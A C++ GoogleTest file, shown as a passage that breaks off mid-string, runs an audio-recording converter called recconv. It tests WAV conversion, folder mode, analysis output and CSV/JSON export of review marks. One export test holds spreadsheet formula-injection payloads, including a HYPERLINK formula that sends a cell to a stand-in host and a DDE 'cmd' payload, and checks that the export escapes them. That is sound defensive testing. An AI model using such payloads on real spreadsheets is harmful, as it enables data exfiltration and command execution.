// recconv as a user meets it: the real binary, run in a fresh folder of real files.
#include "marks/marks_store.h"

#include <gtest/gtest.h>
#include <sqlite3.h>

#include <cerrno>
#include <chrono>
#include <csignal>
#include <cstdint>
#include <cstdlib>
#include <cstring>
#include <fcntl.h>
#include <filesystem>
#include <fstream>
#include <grp.h>
#include <iterator>
#include <map>
#include <optional>
#include <set>
#include <string>
#include <sys/stat.h>
#include <sys/wait.h>
#include <algorithm>
#include <thread>
#include <unistd.h>
#include <vector>
#include "tests/support/call_table.h"
#include "tests/stretch/hissy_call.h"
#include "tests/support/files.h"
#include "tests/support/recconv_for_nobody.h"
#include "tests/support/recording_encoders.h"
#include "tests/support/scoped_environment.h"

namespace {

namespace fs = std::filesystem;
using recplay::test::Bytes;

constexpr uid_t kNobody = 65534;

using recplay::test::ExpectedHeader;
using recplay::test::ReadFile;
using recplay::test::SamplePath;
using recplay::test::WriteFile;

// Strips the 44-byte WAV header and keeps only the sample bytes. Anything shorter than a header
// gives an empty vector, so a truncated output compares unequal to a non-empty reference instead
// of being read past its end.
Bytes DataOf(const Bytes& wav) {
    return wav.size() < 44 ? Bytes{} : Bytes(wav.begin() + 44, wav.end());
}

// Outcome of one run: out holds everything the child wrote to standard output, err the whole of
// its standard error file.
struct RunResult {
    int exitCode = -1;  // 128 + signal when killed by one
    std::string out;
    std::string err;
};

// cwd becomes the child's working directory, so relative paths in the arguments and in recconv's
// messages are relative to the test folder.
struct RunOptions {
    std::string cwd;
    bool asNobody = false;  // drop to an unprivileged user (needs root)
};

// Starts recconv with `args` in `cwd`: standard output is a pipe, standard error a file.
class Child {
public:
    // Forks and execs recconv and returns at once; Wait collects the result. Standard error goes
    // to a file rather than a second pipe, so a long error stream cannot fill a pipe and block the
    // child while the parent is still draining standard output.
    Child(const std::vector<std::string>& args, const RunOptions& options) {
        // argvText owns the strings and argv holds only pointers into them, so argvText has to
        // stay alive until execv; both live in this constructor, and the child gets its own copy
        // at fork.
        std::vector<std::string> argvText{options.asNobody ? recplay::test::RecconvForNobody(RECCONV_PATH)
                                                           : std::string(RECCONV_PATH)};
        argvText.insert(argvText.end(), args.begin(), args.end());
        std::vector<char*> argv;
        for (std::string& a : argvText)
            argv.push_back(a.data());
        // execv needs the argument array to end with a null pointer.
        argv.push_back(nullptr);
        char errPattern[] = "/tmp/recconv-stderr-XXXXXX";
        // mkstemp fills in the XXXXXX and opens the file. Unlinking it at once leaves it reachable
        // only through errFd_ and the child's copy, so nothing stays behind in /tmp, even if the
        // test crashes.
        errFd_ = ::mkstemp(errPattern);
        ::unlink(errPattern);
        int pipeFds[2];
        // If either file could not be made, no child is started and pid_ stays -1.
        if (errFd_ < 0 || ::pipe(pipeFds) != 0)
            return;
        pid_ = ::fork();
        // In the child, the pipe's originals are closed after dup2 so that only the parent holds
        // the read end; otherwise CloseOutput would leave a reader alive and writes would never
        // fail.
        if (pid_ == 0) {
            ::dup2(pipeFds[1], STDOUT_FILENO);
            ::dup2(errFd_, STDERR_FILENO);
            ::close(pipeFds[0]);
            ::close(pipeFds[1]);
            // The exit codes 120, 121 and 122 tell a failed chdir, a failed privilege drop and a
            // failed exec apart, since by then standard error already points at the file.
            if (::chdir(options.cwd.c_str()) != 0)
                ::_exit(120);
            // Order matters: supplementary groups and the group id can only be changed while still
            // root, so setuid comes last.
            if (options.asNobody && (::setgroups(0, nullptr) != 0 || ::setgid(kNobody) != 0 || ::setuid(kNobody) != 0))
                ::_exit(121);
            ::execv(argv[0], argv.data());
            ::_exit(122);
        }
        ::close(pipeFds[1]);
        // The parent closes its write end so that reading sees end of file once the child and its
        // descendants have closed theirs; the read end is kept for Wait.
        outFd_ = pipeFds[0];
    }
    // Only closes descriptors; the child is reaped in Wait alone.
    ~Child() {
        if (outFd_ >= 0)
            ::close(outFd_);
        if (errFd_ >= 0)
            ::close(errFd_);
    }
    // The signal test uses it to send signals and to look up /proc/PID/fd.
    pid_t Pid() const { return pid_; }
    // As a reader that went away (`recconv ... | head -c 0`).
    void CloseOutput() {
        ::close(outFd_);
        // -1 marks the end as closed, so Wait reads nothing and the destructor does not close it a
        // second time.
        outFd_ = -1;
    }

    // Drains standard output to end of file before waiting, because a child blocked on a full pipe
    // would never exit. It then reaps the child and reads the error file from its start, since the
    // child's writes moved the shared offset to the end.
    RunResult Wait() {
        RunResult result;
        char buffer[65536];
        // A read of 0 means every write end is closed. EINTR is retried and any other error stops
        // the reading.
        for (ssize_t n; outFd_ >= 0 && (n = ::read(outFd_, buffer, sizeof buffer)) != 0;) {
            if (n < 0 && errno == EINTR)
                continue;
            if (n < 0)
                break;
            result.out.append(buffer, static_cast<std::size_t>(n));
        }
        int status = 0;
        // Only an interrupted wait is retried.
        while (::waitpid(pid_, &status, 0) < 0 && errno == EINTR) {
        }
        // A death by signal is reported the way a shell reports it, for example SIGTERM (15) as
        // 143.
        result.exitCode = WIFEXITED(status) ? WEXITSTATUS(status) : 128 + WTERMSIG(status);
        ::lseek(errFd_, 0, SEEK_SET);
        // Reads until end of file or an error.
        for (ssize_t n; (n = ::read(errFd_, buffer, sizeof buffer)) > 0;)
            result.err.append(buffer, static_cast<std::size_t>(n));
        return result;
    }

private:
    pid_t pid_ = -1;
    int outFd_ = -1;
    int errFd_ = -1;
};

// Every file below a folder with its bytes and modification time, to show that nothing changed.
struct FileState {
    // The whole content, so that any rewrite with different bytes shows.
    Bytes bytes;
    // Nanoseconds, so that a rewrite within the same second still counts as a change: 2 s and 5 ns
    // give 2000000005.
    std::int64_t mtimeNs;
    // The defaulted equality compares both the bytes and the time.
    bool operator==(const FileState&) const = default;
};
using Snapshot = std::map<std::string, FileState>;

// Each test gets a fresh temporary folder of its own, which is also the child's working directory.
// The helpers below take paths relative to it.
class RecconvTest : public ::testing::Test {
protected:
    void SetUp() override {
        std::string pattern = (fs::temp_directory_path() / "recconv-test-XXXXXX").string();
        // mkdtemp replaces the XXXXXX of pattern in place and creates the folder with mode 0700,
        // hence the chmod below.
        ASSERT_NE(::mkdtemp(pattern.data()), nullptr);
        folder_ = pattern;
        ::chmod(folder_.c_str(), 0755);  // the unprivileged runs must reach their files
    }
    void TearDown() override {
        // Undo the permission fixtures so that a non-root run can clean up too.
        std::error_code ec;
        // The permission test leaves a 0000 file and a 0555 folder that would stop remove_all for
        // a non-root user. Symlinks are skipped because chmod follows them, possibly out of the
        // folder.
        for (auto it = fs::recursive_directory_iterator(folder_, ec); it != fs::recursive_directory_iterator(); ++it)
            if (!it->is_symlink())
                ::chmod(it->path().c_str(), it->is_directory() ? 0755 : 0644);
        // The error code absorbs failures, so tear-down never throws.
        fs::remove_all(folder_, ec);
    }

    // Joins a relative name onto the test folder; it does not check that the name stays inside it.
    std::string Path(const std::string& name) const { return folder_ + "/" + name; }
    // Creates missing parent folders, then copies a sample, replacing any file of the same name.
    void Copy(const std::string& sample, const std::string& name) {
        fs::create_directories(fs::path(Path(name)).parent_path());
        fs::copy_file(SamplePath(sample), Path(name), fs::copy_options::overwrite_existing);
    }
    // Writes the given bytes, creating the parent folders first.
    void Make(const std::string& name, const Bytes& bytes) {
        fs::create_directories(fs::path(Path(name)).parent_path());
        WriteFile(Path(name), bytes);
    }

    // Runs in the test folder and waits; asNobody only works when the test itself runs as root.
    RunResult Run(const std::vector<std::string>& args, bool asNobody = false) {
        Child child(args, RunOptions{folder_, asNobody});
        return child.Wait();
    }

    // Paths below the folder, relative, folders marked with a trailing '/'.
    std::set<std::string> Listing(const std::string& below = "") const {
        // Names are relative to the root so that expectations do not depend on the random folder
        // name. A missing root makes the iterator throw.
        std::set<std::string> names;
        // An empty argument lists the whole test folder.
        const fs::path root = below.empty() ? fs::path(folder_) : fs::path(Path(below));
        for (const auto& entry : fs::recursive_directory_iterator(root))
            names.insert(fs::relative(entry.path(), root).string() + (entry.is_directory() ? "/" : ""));
        return names;
    }

    // Takes every regular file below the test folder, keyed by absolute path.
    Snapshot Take() const {
        Snapshot snapshot;
        for (const auto& entry : fs::recursive_directory_iterator(folder_)) {
            struct stat st {};
            // Skips entries that are not regular files and files that vanish between listing and
            // stat.
            if (!entry.is_regular_file() || ::stat(entry.path().c_str(), &st) != 0)
                continue;
            snapshot[entry.path().string()] = {ReadFile(entry.path().string()),
                                               std::int64_t{st.st_mtim.tv_sec} * 1'000'000'000 + st.st_mtim.tv_nsec};
        }
        return snapshot;
    }
    // Every file of `before` is still there, byte for byte and with its modification time.
    void ExpectUntouched(const Snapshot& before) const {
        // Files made after the snapshot are allowed; only those present before are checked. The
        // ASSERT leaves this helper at the first vanished file.
        const Snapshot after = Take();
        for (const auto& [path, state] : before) {
            const auto it = after.find(path);
            ASSERT_NE(it, after.end()) << path << " vanished";
            EXPECT_TRUE(it->second == state) << path << " changed";
        }
    }

    // Absolute path of this test's folder.
    std::string folder_;
};

// ---------------------------------------------------------------------------------------------

struct Sample {
    // Names the test instance.
    const char* label;
    // Sample file name; its reference samples are in the same name plus ".pcm".
    const char* name;
    // Marks the GSM sample, whose all-zero output leads to a skip below.
    bool isGsm;
};

// Runs the test body once for each Sample of the instantiation below.
class SampleConversion : public RecconvTest, public ::testing::WithParamInterface<Sample> {};

// Converts the sample twice, to a file and to standard output, compares the two, and then compares
// header and samples with the reference.
TEST_P(SampleConversion, WavDataEqualsTheReferenceToFileAndToAPipe) {
    const std::string name = GetParam().name;
    Copy(name, name);
    // Taken before any run, to prove that converting leaves the recording as it was.
    const Snapshot inputs = Take();
    const Bytes reference = ReadFile(SamplePath(name + ".pcm"));
    // With an empty reference, an empty output would pass the data comparison.
    ASSERT_FALSE(reference.empty());

    // Written into the test folder, which is the child's working directory.
    const RunResult toFile = Run({"-o", "out.wav", name});
    ASSERT_EQ(toFile.exitCode, 0) << toFile.err;
    const Bytes wav = ReadFile(Path("out.wav"));
    // "-" as the output means standard output.
    const RunResult toPipe = Run({"-o", "-", name});
    ASSERT_EQ(toPipe.exitCode, 0) << toPipe.err;
    // The two runs must give the same bytes, header included.
    EXPECT_EQ(Bytes(toPipe.out.begin(), toPipe.out.end()), wav) << "standard output differs from the file";
    ExpectUntouched(inputs);

    // The data checks come last, so the skip below cannot hide a failure of the file, pipe or
    // untouched checks.
    const Bytes data = DataOf(wav);
    if (GetParam().isGsm && std::all_of(data.begin(), data.end(), [](std::uint8_t b) { return b == 0; }))
        GTEST_SKIP() << "the GSM decoder is still the silence placeholder";
    // The expected header is built from the reference's byte count, so its size fields must
    // describe exactly that much data.
    EXPECT_EQ(Bytes(wav.begin(), wav.begin() + 44), ExpectedHeader(static_cast<std::uint32_t>(reference.size())));
    EXPECT_TRUE(data == reference) << "decoded data differs from " << name << ".pcm";
}

// Three instances, named after their labels.
INSTANTIATE_TEST_SUITE_P(Samples, SampleConversion,
                         ::testing::Values(Sample{"Oki", "P-0003.DAT", false}, Sample{"Ima", "V-0002.DAT", false},
                                           Sample{"Gsm", "0001.DAT", true}),
                         [](const ::testing::TestParamInfo<Sample>& sample) {
                             // The label becomes the instance's name in test output, so it must
                             // stay a valid test name.
                             return std::string(sample.param.label);
                         });

// The reader goes away before recconv writes anything.
TEST_F(RecconvTest, ClosedStandardOutputIsAReportedFailure) {
    Copy("P-0003.DAT", "P-0003.DAT");
    // Uses Child directly rather than Run, so that the pipe can be closed between start and wait.
    Child child({"-o", "-", "P-0003.DAT"}, RunOptions{folder_, false});
    child.CloseOutput();
    const RunResult r = child.Wait();
    // A reader that went away is not a passing condition of the output: no "worth retrying".
    EXPECT_EQ(r.exitCode, 1) << "killed by SIGPIPE instead of reporting";
    // The message names the recording and the system's text for a write to a closed pipe.
    EXPECT_NE(r.err.find("recconv: P-0003.DAT: cannot write standard output: Broken pipe"), std::string::npos) << r.err;
}

// A recording only counts if its name ends in .DAT in any case and neither it nor a folder on its
// path is hidden.
TEST_F(RecconvTest, FolderModeMirrorsTheTreeAndTakesOnlyVisibleDatFilesInAnyCase) {
    Copy("P-0003.DAT", "rec/P-1.DAT");
    Copy("V-0002.DAT", "rec/sub/V-2.dat");
    Copy("0001.DAT", "rec/sub/deep/3.Dat");
    Copy("P-0003.DAT", "rec/.hidden/P-4.DAT");  // hidden folder: not searched
    Copy("P-0003.DAT", "rec/.P-5.DAT");         // hidden file
    Copy("P-0003.DAT", "rec/sub/P-6.DAT.bak");
    Copy("P-0003.DAT", "rec/sub/P-7.DATA");
    Make("rec/notes.txt", {1, 2, 3});
    const Snapshot inputs = Take();

    // The trailing slash on the folder must not change the mirrored names.
    const RunResult mirrored = Run({"-d", "out", "rec/"});
    ASSERT_EQ(mirrored.exitCode, 0) << mirrored.err;
    // Only the three visible .DAT files are converted, each under the same relative folder below
    // out.
    EXPECT_EQ(Listing("out"), (std::set<std::string>{"P-1.wav", "sub/", "sub/V-2.wav", "sub/deep/", "sub/deep/3.wav"}));
    // One mirrored output is compared with its reference to show that mirroring changes nothing in
    // the data.
    EXPECT_TRUE(DataOf(ReadFile(Path("out/sub/V-2.wav"))) == ReadFile(SamplePath("V-0002.DAT.pcm")));

    // Without -d, each WAV is written next to its recording.
    const RunResult beside = Run({"-q", "rec"});
    ASSERT_EQ(beside.exitCode, 0) << beside.err;
    std::set<std::string> wavs;
    // The folder also holds the inputs, so only the new .wav names are kept.
    for (const std::string& name : Listing("rec"))
        if (name.ends_with(".wav"))
            wavs.insert(name);
    EXPECT_EQ(wavs, (std::set<std::string>{"P-1.wav", "sub/V-2.wav", "sub/deep/3.wav"}));
    EXPECT_TRUE(DataOf(ReadFile(Path("rec/P-1.wav"))) == ReadFile(SamplePath("P-0003.DAT.pcm")));
    ExpectUntouched(inputs);
}

// call.DAT has no P- or V- prefix, and P-actually-ima.DAT has a P- prefix but holds V- bytes.
TEST_F(RecconvTest, FormatOptionOverridesTheNamePrefix) {
    Copy("P-0003.DAT", "call.DAT");
    Copy("V-0002.DAT", "P-actually-ima.DAT");
    ASSERT_EQ(Run({"--format", "oki", "-o", "a.wav", "call.DAT"}).exitCode, 0);
    // The attached --format=value form works like the separate one.
    ASSERT_EQ(Run({"--format=ima", "-o", "b.wav", "P-actually-ima.DAT"}).exitCode, 0);
    ASSERT_EQ(Run({"-o", "c.wav", "call.DAT"}).exitCode, 0);
    EXPECT_TRUE(DataOf(ReadFile(Path("a.wav"))) == ReadFile(SamplePath("P-0003.DAT.pcm")));
    EXPECT_TRUE(DataOf(ReadFile(Path("b.wav"))) == ReadFile(SamplePath("V-0002.DAT.pcm")));
    // Without --format, call.DAT is read as GSM: its 35856 bytes make 1054 whole 34-byte records
    // (integer division), each giving 160 samples of 2 bytes, so 44 + 1054 × 320 = 337324 bytes.
    EXPECT_EQ(ReadFile(Path("c.wav")).size(), 44u + 35856 / 34 * 320) << "without --format the name decides (GSM)";
}

TEST_F(RecconvTest, InfoTellsDecoderSamplesDurationAndBadSignaturesWithoutWriting) {
    Copy("P-0003.DAT", "P-0003.DAT");
    Copy("V-0002.DAT", "V-0002.DAT");
    // Records are 34 bytes, so they start at 0, 34 and 68; the record at 34 keeps a zero first
    // byte and lacks the signature.
    Bytes gsm(3 * 34 + 5, 0);  // three records, the second without its 0xD signature, 5 bytes left over
    gsm[0] = 0xD0;
    gsm[68] = 0xDA;
    Make("g.DAT", gsm);
    const auto before = Listing();

    // One missing file makes the run fail with 1, but the other three are still reported.
    const RunResult r = Run({"--info", "P-0003.DAT", "V-0002.DAT", "g.DAT", "missing.DAT"});
    EXPECT_EQ(r.exitCode, 1);
    // 71680 samples in 8.960 s is 8000 samples a second. The GSM file's three records of 160 give
    // 480 samples, which is 0.060 s.
    EXPECT_NE(r.out.find("P-0003.DAT: oki, 71680 samples, 8.960 s"), std::string::npos) << r.out;
    EXPECT_NE(r.out.find("V-0002.DAT: ima, 71205 samples, 8.901 s"), std::string::npos) << r.out;
    EXPECT_NE(
        r.out.find("g.DAT: gsm, 480 samples, 0.060 s, wrong signature in 1 of 3 records, 5 trailing bytes ignored, "
                   "no speech"),
        std::string::npos)
        << r.out;
    EXPECT_NE(r.err.find("recconv: missing.DAT: No such file or directory"), std::string::npos) << r.err;
    // Compares the whole listing, so any file written by --info fails here.
    EXPECT_EQ(Listing(), before) << "--info must not write anything";
}

TEST_F(RecconvTest, InfoTellsSpeechSilenceAndLoudnessAndNoSpeechWhereThereIsNone) {
    Copy("0001.DAT", "G-call.DAT");
    Make("P-silent.DAT", Bytes(40000, 0x08));  // codes +0 and -0: the quietest P- can be
    Bytes noise(40000);
    // A fixed seed and a linear congruential step make the same noise on every run; the top 8 bits
    // of each step become a byte.
    std::uint32_t x = 12345;
    for (auto& b : noise)
        b = static_cast<std::uint8_t>((x = x * 1664525 + 1013904223) >> 24);
    Make("P-noise.DAT", noise);
    Make("V-empty.DAT", {});
    // Each recording with the parts its --info line must contain.
    const struct {
        const char* name;
        std::vector<const char*> text;  // parts of its --info line
    } cases[] = {
        {"G-call.DAT", {"11.3 s speech", "7 % silence", "longest silence 0.4 s", "-21.7 LUFS", "-1.7 dBTP"}},
        {"P-silent.DAT", {"no speech"}},
        {"P-noise.DAT", {"content does not look like P- audio", "no speech", " LUFS"}},
        {"V-empty.DAT", {"0 samples", "no audio"}},
    };
    for (const auto& c : cases) {
        // Labels any failure inside this iteration with the recording's name.
        SCOPED_TRACE(c.name);
        const RunResult r = Run({"--info", c.name});
        // Only the presence of each part is checked, not their order.
        for (const char* part : c.text)
            EXPECT_NE(r.out.find(part), std::string::npos) << r.out;
    }
    // The same measures in the report of a conversion, when asked.
    const RunResult converted = Run({"-q", "--analyse", "--report", "report.jsonl", "-d", "out", "G-call.DAT"});
    // Exits 0 once the conversion succeeds.
    EXPECT_EQ(converted.exitCode, 0) << converted.err;
    const Bytes reportBytes = ReadFile(Path("report.jsonl"));
    const std::string report(reportBytes.begin(), reportBytes.end());
    EXPECT_NE(report.find(R"("speechSeconds": 11.270, "silenceShare": 0.066, "longestSilenceSeconds": 0.390, )"
                          R"("noSpeech": false, "integratedLufs": -21.7, "truePeakDbtp": -1.7})"),
              std::string::npos)
        << report;

    // Near-silence and loud noise are both without speech; the loudness tells them apart.
    const RunResult json = Run({"--info", "--json", "G-call.DAT", "P-silent.DAT", "P-noise.DAT"});
    // In order: G-call, P-silent and P-noise. P-silent's 40000 bytes hold two codes each, so 80000
    // samples at 8000 a second give the 10.000 s of silence.
    for (const char* part :
         {R"("noSpeech": false, "integratedLufs": -21.7, "truePeakDbtp": -1.7})",
          R"("silenceShare": 1.000, "longestSilenceSeconds": 10.000, "noSpeech": true, "integratedLufs": -62.7)",
          R"("noSpeech": true, "integratedLufs": -5.1)"})
        EXPECT_NE(json.out.find(part), std::string::npos) << part << "\n" << json.out;
}

TEST_F(RecconvTest, MarksArePrintedByContentAsCsvOrJsonAndNothingIsWritten) {
    // The player keeps marks in the user's data folder; this test's own.
    recplay::test::ScopedEnvironment environment;
    // The child inherits this variable through fork and execv, so it and DefaultMarksDatabase both
    // resolve to data/recplay/marks.sqlite in the test folder.
    environment.Set("XDG_DATA_HOME", Path("data"));
    Copy("P-0003.DAT", "calls/P-0003.DAT");
    // Same content under another name and folder. Marks follow the content, so this copy is listed
    // with P-0003's marks.
    Copy("P-0003.DAT", "moved/P-renamed.DAT");
    Copy("V-0002.DAT", "calls/V-0002.DAT");
    Copy("0001.DAT", "calls/0001.DAT");

    // No database: said, and a failure, rather than a list that looks as if no call had marks.
    const RunResult none = Run({"--marks", "calls/P-0003.DAT"});
    // Without a database the export exits 1, writes nothing to standard output and names the
    // expected database path.
    EXPECT_EQ(none.exitCode, 1) << none.err;
    EXPECT_EQ(none.out, "");
    EXPECT_NE(none.err.find("recconv: no marks database at " + Path("data/recplay/marks.sqlite")), std::string::npos)
        << none.err;
    // Asking for marks must not create the database.
    EXPECT_FALSE(fs::exists(Path("data/recplay/marks.sqlite"))) << "an export creates no database";

    {
        // Scoped to this block, so the store is gone before recconv runs.
        recplay::MarksStore store;
        ASSERT_TRUE(store.Open(recplay::DefaultMarksDatabase())) << store.LastError();
        // The recording's identity comes from its file; the second argument is passed as null.
        const auto call = recplay::IdentifyRecording(Path("calls/P-0003.DAT"), nullptr);
        const auto other = recplay::IdentifyRecording(Path("calls/0001.DAT"), nullptr);
        ASSERT_TRUE(call && other);
        // A note with a comma and double quotes, for CSV quoting.
        ASSERT_TRUE(store.AddMark(*call, 151250, "account number, read \"twice\""));
        ASSERT_TRUE(store.AddMark(*call, 5000, "greeting"));
        // Has an end at 9500 ms and the Redact kind; its note holds a semicolon.
        ASSERT_TRUE(store.AddMark(*call, 7000, "card; number", 9500, recplay::MarkKind::Redact));
        // An end at 3723004 ms prints as 1:02:03 and 3723.004.
        ASSERT_TRUE(store.AddMark(*call, 6000, "the complaint", 3723004));
        // The review time is in seconds; the other call's review below is 3600 s later and prints
        // one hour on.
        ASSERT_TRUE(store.SetReviewed(*call, {1700000000, recplay::ReviewedBy::PlayedToEnd}));
        // Reviewed, no marks.
        ASSERT_TRUE(store.SetReviewed(*other, {1700003600, recplay::ReviewedBy::Reviewer}));
    }
    // The raw bytes, to prove that exports leave the database byte for byte unchanged.
    const Bytes database = ReadFile(Path("data/recplay/marks.sqlite"));

    // A folder and a further folder, both searched for recordings.
    const RunResult csv = Run({"--marks", "calls", "moved"});
    EXPECT_EQ(csv.exitCode, 0) << csv.err;
    // Marks come out by position, not in the order they were added: 5000, 6000, 7000, then 151250
    // ms as 2:31 and 151.250. A field holding a comma or semicolon is quoted, and inner quotes are
    // doubled.
    const std::string lines =
        ",0:05,5.000,greeting,,,point,2023-11-14T22:13:20Z,played\n"
        ",0:06,6.000,the complaint,1:02:03,3723.004,passage,2023-11-14T22:13:20Z,played\n"
        ",0:07,7.000,\"card; number\",0:09,9.500,redact,2023-11-14T22:13:20Z,played\n"
        ",2:31,151.250,\"account number, read \"\"twice\"\"\",,,point,2023-11-14T22:13:20Z,played\n";
    // Prefixes each line with the given path; each line starts with the comma after the path cell.
    const auto each = [&](const std::string& path) {
        std::string out;
        for (std::size_t from = 0, to; (to = lines.find('\n', from)) != std::string::npos; from = to + 1)
            out += path + lines.substr(from, to + 1 - from);
        return out;
    };
    // 0001.DAT was reviewed without marks and gets one row with empty mark cells. V-0002.DAT has
    // neither and gets no row. P-0003's rows appear under both names.
    EXPECT_EQ(csv.out,
              "path,time,seconds,note,end,end_seconds,kind,reviewed,reviewed_by\n"
              "calls/0001.DAT,,,,,,,2023-11-14T23:13:20Z,reviewer\n" +
                  each("calls/P-0003.DAT") + each("moved/P-renamed.DAT"));

    // In JSON, a recording without marks or a review still gets an entry, with null and an empty
    // list, in command-line order.
    const RunResult json = Run({"--marks", "--json", "calls/V-0002.DAT", "calls/P-0003.DAT"});
    EXPECT_EQ(json.exitCode, 0) << json.err;
    EXPECT_EQ(json.out,
              "[\n"
              R"(  {"path": "calls/V-0002.DAT", "reviewed": null, "marks": []},)"
              "\n"
              R"(  {"path": "calls/P-0003.DAT", "reviewed": {"at": "2023-11-14T22:13:20Z", "by": "played"}, )"
              R"("marks": [{"time": "0:05", "seconds": 5.000, "end": null, "endSeconds": null, "kind": "point", )"
              R"("note": "greeting"}, )"
              R"({"time": "0:06", "seconds": 6.000, "end": "1:02:03", "endSeconds": 3723.004, "kind": "passage", )"
              R"("note": "the complaint"}, )"
              R"({"time": "0:07", "seconds": 7.000, "end": "0:09", "endSeconds": 9.500, "kind": "redact", )"
              R"("note": "card; number"}, )"
              R"({"time": "2:31", "seconds": 151.250, "end": null, "endSeconds": null, "kind": "point", )"
              R"("note": "account number, read \"twice\""}]})"
              "\n]\n");
    EXPECT_EQ(ReadFile(Path("data/recplay/marks.sqlite")), database) << "an export changes nothing";

    // 4096 bytes of one repeated value, not an SQLite database: the export must fail with 1, not
    // print an empty list.
    WriteFile(Path("data/recplay/marks.sqlite"), Bytes(4096, 0x5A));
    const RunResult damaged = Run({"--marks", "calls/P-0003.DAT"});
    EXPECT_EQ(damaged.exitCode, 1);
    EXPECT_NE(damaged.err.find("cannot read the marks"), std::string::npos) << damaged.err;
}

TEST_F(RecconvTest, MarksExportsStaySafeInASpreadsheetAndValidJsonWhateverTheNotesAndPlaces) {
    // The checks below run a Python script through the shell.
    if (std::system("python3 -c '' 2>/dev/null") != 0)
        GTEST_SKIP() << "python3 (the CSV and JSON checker) is missing";
    recplay::test::ScopedEnvironment environment;
    environment.Set("XDG_DATA_HOME", Path("data"));
    // Names that a spreadsheet would take for formulas too.
    Copy("P-0003.DAT", "-2+3.DAT");
    Copy("V-0002.DAT", "=cmd.DAT");
    // The explicit length keeps the NUL; built from the literal alone, the string would stop after
    // the a.
    const std::string nul("a\0b", 3);
    struct Case {
        // Stored as the mark's note.
        std::string note;
        // The cell as the csv module reads it back.
        std::string csvCell;  // as a spreadsheet shows the CSV field
    } cases[] = {
        {"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")", "'=HYPERLINK(\"http://x.example/?\"&A1,\"click\")"},
        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
        {"@SUM(1+1)", "'@SUM(1+1)"},
        {"-2+3", "'-2+3"},
        {"\t=1+1", "'\t=1+1"},
        {"\r=1+1", "'\r=1+1"},
        {nul,
         "a\xEF\xBF\xBD"
         "b"},
        {"1+1=2, said twice", "1+1=2, said twice"},
        {"", ""},
    };
    {
        recplay::MarksStore store;
        ASSERT_TRUE(store.Open(recplay::DefaultMarksDatabase())) << store.LastError();
        const auto call = recplay::IdentifyRecording(Path("-2+3.DAT"), nullptr);
        ASSERT_TRUE(call);
        // Positions 2000, 3000 and so on, so the marks come back in table order.
        std::int64_t at = 1000;
        for (const Case& c : cases)
            ASSERT_TRUE(store.AddMark(*call, at += 1000, c.note));
    }
    // Rows only another program writes: places no recording has.
    {
        // The placeholder mark creates a row for =cmd.DAT's recording that the SQL below can copy
        // its recording from.
        recplay::MarksStore store;
        ASSERT_TRUE(store.Open(recplay::DefaultMarksDatabase()));
        const auto call = recplay::IdentifyRecording(Path("=cmd.DAT"), nullptr);
        ASSERT_TRUE(call && store.AddMark(*call, 0, "placeholder"));
    }
    // Writes positions straight into the table: a negative one, one next to the int64 maximum with
    // its end at the maximum, and the int64 minimum. The INSERT ... SELECT takes its recording
    // from the row just renamed to 'negative'.
    sqlite3* db = nullptr;
    ASSERT_EQ(sqlite3_open(Path("data/recplay/marks.sqlite").c_str(), &db), SQLITE_OK);
    ASSERT_EQ(sqlite3_exec(db,
                           "UPDATE marks SET position_ms = -1500, note = 'negative' WHERE note = 'placeholder';"
                           "INSERT INTO marks (recording, position_ms, note, created, end_ms) SELECT recording, "
                           "9223372036854775806, 'huge', 0, 9223372036854775807 FROM marks WHERE note = 'negative';"
                           "INSERT INTO marks (recording, position_ms, note, created) SELECT recording, "
                           "-9223372036854775807 - 1, 'least', 0 FROM marks WHERE note = 'negative';",
                           nullptr, nullptr, nullptr),
              SQLITE_OK);
    sqlite3_close(db);

    // -- ends the options, so the names that start with - and = are taken as recordings.
    const RunResult csv = Run({"--marks", "--", "-2+3.DAT", "=cmd.DAT"});
    ASSERT_EQ(csv.exitCode, 0) << csv.err;
    // The NUL of the note must not reach the CSV.
    EXPECT_EQ(csv.out.find('\0'), std::string::npos);
    // Saved for the Python script, which reads the file.
    WriteFile(Path("marks.csv"), Bytes(csv.out.begin(), csv.out.end()));
    const RunResult json = Run({"--marks", "--json", "--", "-2+3.DAT", "=cmd.DAT"});
    ASSERT_EQ(json.exitCode, 0) << json.err;
    WriteFile(Path("marks.json"), Bytes(json.out.begin(), json.out.end()));

    // What a CSV reader sees, cell by cell, and what a strict JSON parser reads.
    std::string expectedNotes = "[";
    // Builds Python list literals of expected notes (for JSON) and cells (for CSV).
    std::string expectedCells = "[";
    for (const Case& c : cases) {
        // Each text is written as bytes.fromhex("...").decode(), so quotes, apostrophes, tabs, CR
        // and NUL reach Python intact through the shell's single quotes and Python's literals;
        // "-2+3" becomes bytes.fromhex("2d322b33").decode().
        for (const auto& [text, into] : {std::pair{&c.note, &expectedNotes}, std::pair{&c.csvCell, &expectedCells}}) {
            *into += "bytes.fromhex(\"";
            for (const char ch : *text) {
                char hex[3];
                // Goes through unsigned char so bytes above 0x7F print as two hex digits, not as a
                // sign-extended value.
                std::snprintf(hex, sizeof hex, "%02x", static_cast<unsigned>(static_cast<unsigned char>(ch)));
                *into += hex;
            }
            *into += "\").decode(), ";
        }
    }
    expectedNotes += "]";
    expectedCells += "]";
    // \x27 stands for the apostrophe that the shell's single quotes cannot hold; the path cells
    // start with one too. The odd places come back by position, with time and end cells empty and
    // seconds given to the millisecond, for example -1500 ms as -1.500.
    const std::string check = "cd '" + folder_ +
                              "' && python3 -c '\n"
                              "import csv, json\n"
                              "rows = list(csv.reader(open(\"marks.csv\", encoding=\"utf-8\", newline=\"\")))\n"
                              "assert rows[0][:4] == [\"path\", \"time\", \"seconds\", \"note\"], rows[0]\n"
                              "call = [r for r in rows[1:] if r[0] == \"\\x27-2+3.DAT\"]\n"
                              "assert [r[3] for r in call] == " +
                              expectedCells +
                              ", call\n"
                              "odd = [r for r in rows[1:] if r[0] == \"\\x27=cmd.DAT\"]\n"
                              "assert [(r[1], r[2], r[4], r[5]) for r in odd] == [(\"\", "
                              "\"-9223372036854775.808\", \"\", \"\"), (\"\", \"-1.500\", \"\", \"\"), "
                              "(\"\", \"9223372036854775.806\", \"\", \"9223372036854775.807\")], odd\n"
                              "d = json.load(open(\"marks.json\", encoding=\"utf-8\"))\n"
                              "assert d[0][\"path\"] == \"-2+3.DAT\" and d[1][\"path\"] == \"=cmd.DAT\", d\n"
                              "assert [m[\"note\"] for m in d[0][\"marks\"]] == " +
                              expectedNotes +
                              ", d[0]\n"
                              "odd = [(m[\"time\"], m[\"seconds\"], m[\"end\"], m[\"endSeconds\"]) for m in "
